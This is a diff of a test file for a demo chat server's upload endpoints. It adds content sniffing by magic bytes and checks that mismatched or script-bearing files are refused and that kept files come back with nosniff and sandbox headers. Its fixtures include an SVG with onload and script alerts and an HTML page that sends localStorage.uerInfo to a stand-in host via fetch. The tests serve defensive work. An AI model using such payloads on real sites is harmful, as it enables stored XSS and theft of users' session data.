@@ -5,7 +5,7 @@ import { afterEach, describe, expect, it, vi } from 'vitest'
 import { FakeServer, type Peer } from '../../server/fakeServer'
 import { serve, type Served } from '../../server/http'
 import { demoTable } from '../../server/demo'
-import { FileStore, UPLOADS_FULL } from '../../server/uploads'
+import { FileStore, sniffMedia, UPLOAD_NOT_MEDIA, UPLOADS_FULL } from '../../server/uploads'
 import QRCode from 'qrcode'
 
 type Answer = Record<string, unknown> & { code?: number; msg?: string; data?: unknown }
@@ -91,6 +91,13 @@ describe('the demo socket', () => {
   })
 })
 
+/** A video as its first bytes show one: an MP4 `ftyp` box, then `n` bytes in all. */
+function mp4(n: number) {
+  const b = new Uint8Array(n).map((_, i) => i)
+  b.set([0, 0, 0, 0x18, ...new TextEncoder().encode('ftypmp42')])
+  return b
+}
+
 describe('demo uploads', () => {
   async function upload(url: string, path: string, token: string, fields: Record<string, string>, bytes: Uint8Array<ArrayBuffer>, type: string, name: string) {
     const form = new FormData()
@@ -113,13 +120,13 @@ describe('demo uploads', () => {
     expect([got.status, got.headers.get('content-type')]).toEqual([200, 'image/jpeg'])
     expect(new Uint8Array(await got.arrayBuffer())).toEqual(jpeg)
 
-    const video = new Uint8Array(100).map((_, i) => i)
+    const video = mp4(100)
     const up = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, video, 'video/mp4', 'clip.mp4')
     const path = (await up.text()).trim()
     expect(path).toMatch(/^upload\/chat\/video\/\d+\.mp4$/)
     const part = await fetch(`${http.url}/${path}`, { headers: { Range: 'bytes=10-19' } })
     expect([part.status, part.headers.get('content-range'), part.headers.get('content-type')]).toEqual([206, 'bytes 10-19/100', 'video/mp4'])
-    expect([...new Uint8Array(await part.arrayBuffer())]).toEqual([10, 11, 12, 13, 14, 15, 16, 17, 18, 19])
+    expect([...new Uint8Array(await part.arrayBuffer())]).toEqual([...video.slice(10, 20)])
     expect((await fetch(`${http.url}/${path}`, { headers: { Range: 'bytes=-5' } }).then((r) => r.arrayBuffer())).byteLength).toBe(5)
     expect((await fetch(`${http.url}/${path}`, { headers: { Range: 'bytes=200-' } })).status).toBe(416)
     // The log keeps what came, not the content.
@@ -131,14 +138,84 @@ describe('demo uploads', () => {
     fake.files = new FileStore(64)
     const http = await serve(fake, { dist: 'no-such-dist' })
     servers.push(http)
-    const first = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, new Uint8Array(40), 'video/mp4', 'a.mp4')
+    const first = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, mp4(40), 'video/mp4', 'a.mp4')
     const kept = (await first.text()).trim()
-    const second = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, new Uint8Array(40), 'video/mp4', 'b.mp4')
+    const second = await upload(http.url, '/home/upload/uploadchatvideo', 'demo-token-10001', { uid: '10001' }, mp4(40), 'video/mp4', 'b.mp4')
     expect([second.status, await second.json()]).toEqual([413, { code: 413, msg: UPLOADS_FULL }])
-    const pic = await upload(http.url, '/index/chat/uploadimg', 'demo-token-10001', { fromid: '10001', toid: '10002' }, new Uint8Array(40), 'image/jpeg', 'blob')
+    const jpeg = new Uint8Array(40)
+    jpeg.set([0xff, 0xd8, 0xff])
+    const pic = await upload(http.url, '/index/chat/uploadimg', 'demo-token-10001', { fromid: '10001', toid: '10002' }, jpeg, 'image/jpeg', 'blob')
     expect(await pic.json()).toEqual({ code: 413, msg: UPLOADS_FULL })
     expect((await fetch(`${http.url}/${kept}`)).status).toBe(200)
     expect(fake.files.size).toBe(40)
+  })
+})
+
+describe('what the demo keeps of an upload and how it serves it back', () => {
+  const text = (t: string) => new TextEncoder().encode(t)
+  const SVG = text('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.uerInfo)"><script>alert(1)</script></svg>')
+  const HTML = text('<!doctype html><html><body><script>fetch("//x/?" + localStorage.uerInfo)</script></body></html>')
+  async function upload(http: { url: string }, path: string, fields: Record<string, string>, bytes: Uint8Array<ArrayBuffer>, type: string, name: string) {
+    const form = new FormData()
+    for (const [k, v] of Object.entries(fields)) form.append(k, v)
+    form.append('file', new Blob([bytes], { type }), name)
+    return fetch(http.url + path, { method: 'POST', headers: { Token: 'demo-token-10001' }, body: form })
+  }
+  async function demo() {
+    const fake = new FakeServer(demoTable())
+    const http = await serve(fake, { dist: 'no-such-dist' })
+    servers.push(http)
+    return { fake, http }
+  }
+  const picture = { fromid: '10001', toid: '10002' }
+
+  it.each([
+    ['an SVG as a chat picture', '/index/chat/uploadimg', picture, SVG, 'image/svg+xml', 'a.svg'],
+    ['HTML named .png as a chat picture', '/index/chat/uploadimg', picture, HTML, 'image/png', 'a.png'],
+    ['HTML named .mp4 as a chat video', '/home/upload/uploadchatvideo', { uid: '10001' }, HTML, 'video/mp4', 'a.mp4'],
+    ['a picture as a voice message', '/home/upload/uploadpcm', { uid: '10001' }, new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'audio/mpeg', 'a.mp3'],
+    ['HTML named .jpg as a post picture', '/index/upload/upload_pic', {}, HTML, 'image/jpeg', 'a.jpg'],
+  ])('%s is refused by its content and nothing is kept', async (_n, path, fields, bytes, type, name) => {
+    const { fake, http } = await demo()
+    const r = await upload(http, path, fields, bytes, type, name)
+    expect(JSON.stringify(await r.json())).toContain(UPLOAD_NOT_MEDIA)
+    expect(fake.files.size).toBe(0)
+  })
+
+  it('a kept file has the type its content shows, whatever it was declared as, and comes back with nosniff and a sandbox', async () => {
+    const { http } = await demo()
+    const png = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 2, 3])
+    const r = await upload(http, '/index/upload/upload_pic', {}, png, 'text/html', 'page.html')
+    const path = await r.text()
+    expect(path).toMatch(/^upload\/post_pic\/\d+\.png$/)
+    const got = await fetch(`${http.url}/${path}`)
+    expect([got.headers.get('content-type'), got.headers.get('x-content-type-options'), got.headers.get('content-security-policy'), got.headers.get('content-disposition')]).toEqual([
+      'image/png',
+      'nosniff',
+      'sandbox',
+      null,
+    ])
+  })
+
+  it('anything kept that is not a picture, a sound or a video is served only as a download', async () => {
+    const { fake, http } = await demo()
+    fake.files.keep('upload/notes/1.svg', SVG, 'image/svg+xml')
+    const got = await fetch(`${http.url}/upload/notes/1.svg`)
+    expect([got.headers.get('content-disposition'), got.headers.get('content-security-policy'), got.headers.get('x-content-type-options')]).toEqual(['attachment', 'sandbox', 'nosniff'])
+  })
+
+  it.each([
+    [[0xff, 0xd8, 0xff, 0xe0], 'image', 'image/jpeg'],
+    [[0x47, 0x49, 0x46, 0x38, 0x39, 0x61], 'image', 'image/gif'],
+    [[0x49, 0x44, 0x33, 4], 'audio', 'audio/mpeg'],
+    [[0xff, 0xfb, 0x90], 'audio', 'audio/mpeg'],
+    [[0x1a, 0x45, 0xdf, 0xa3], 'audio', 'audio/webm'],
+    [[0x1a, 0x45, 0xdf, 0xa3], 'video', 'video/webm'],
+    [[0, 0, 0, 0x20, 0x66, 0x74, 0x79, 0x70, 0x4d, 0x34, 0x41, 0x20], 'audio', 'audio/mp4'],
+    [[0x3c, 0x73, 0x76, 0x67], 'image', null],
+    [[0x25, 0x50, 0x44, 0x46], 'image', null],
+  ] as const)('%j read as %s: %j', (bytes, expected, type) => {
+    expect(sniffMedia(new Uint8Array(bytes), expected)?.type ?? null).toBe(type)
   })
 })
 
